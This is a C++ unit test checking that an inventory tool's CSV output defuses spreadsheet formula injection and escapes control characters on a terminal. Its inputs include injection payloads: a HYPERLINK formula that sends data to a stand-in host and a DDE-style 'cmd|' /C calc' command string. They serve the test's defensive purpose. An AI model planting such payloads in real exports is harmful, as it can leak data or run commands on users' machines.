#include "tools/inventory/inventory_output.h"

#include <gtest/gtest.h>

#include <string>

namespace tools {
namespace {

// Comma-separated values for a spreadsheet and for a script: a text that a
// spreadsheet would take for a formula begins with "'", a number never
// does; into a file every byte goes as it is, in quotes where RFC 4180
// asks for them; on a terminal controls are escaped as in the table.
TEST(InventoryOutput, WritesCommaSeparatedValuesThatNoSpreadsheetRuns) {
  InstallationInfo info;
  info.directory = "=1+1";
  info.control_file = "back\\slash";
  info.numemp = "-5";
  info.companies = -1;
  info.company_name = "=HYPERLINK(\"http://example.invalid/?leak\",\"Alfa Ltda\")";
  info.copy_id = "+SUM(1,1)*cmd|' /C calc'!A0";
  info.disk_number = "@A1";
  info.users = "\tx\x1B";
  info.cause = "\rcannot";
  const std::string into_file =
      "'=1+1,,back\\slash,'-5,-1,\"'=HYPERLINK(\"\"http://example.invalid/?leak\"\",\"\"Alfa "
      "Ltda\"\")\",\"'+SUM(1,1)*cmd|' /C calc'!A0\",'@A1,'\tx\x1B,unknown,,,\"'\rcannot\"";
  EXPECT_EQ(inventory_line(info, OutputFormat::csv, TextEncoding::utf8), into_file);
  const std::string on_terminal =
      "'=1+1,,back\\\\slash,'-5,-1,\"'=HYPERLINK(\"\"http://example.invalid/?leak\"\",\"\"Alfa "
      "Ltda\"\")\",\"'+SUM(1,1)*cmd|' /C calc'!A0\",'@A1,\\x09x\\x1B,unknown,,,\\x0Dcannot";
  EXPECT_EQ(inventory_line(info, OutputFormat::csv, TextEncoding::utf8, true), on_terminal);
}

}  // namespace
}  // namespace tools
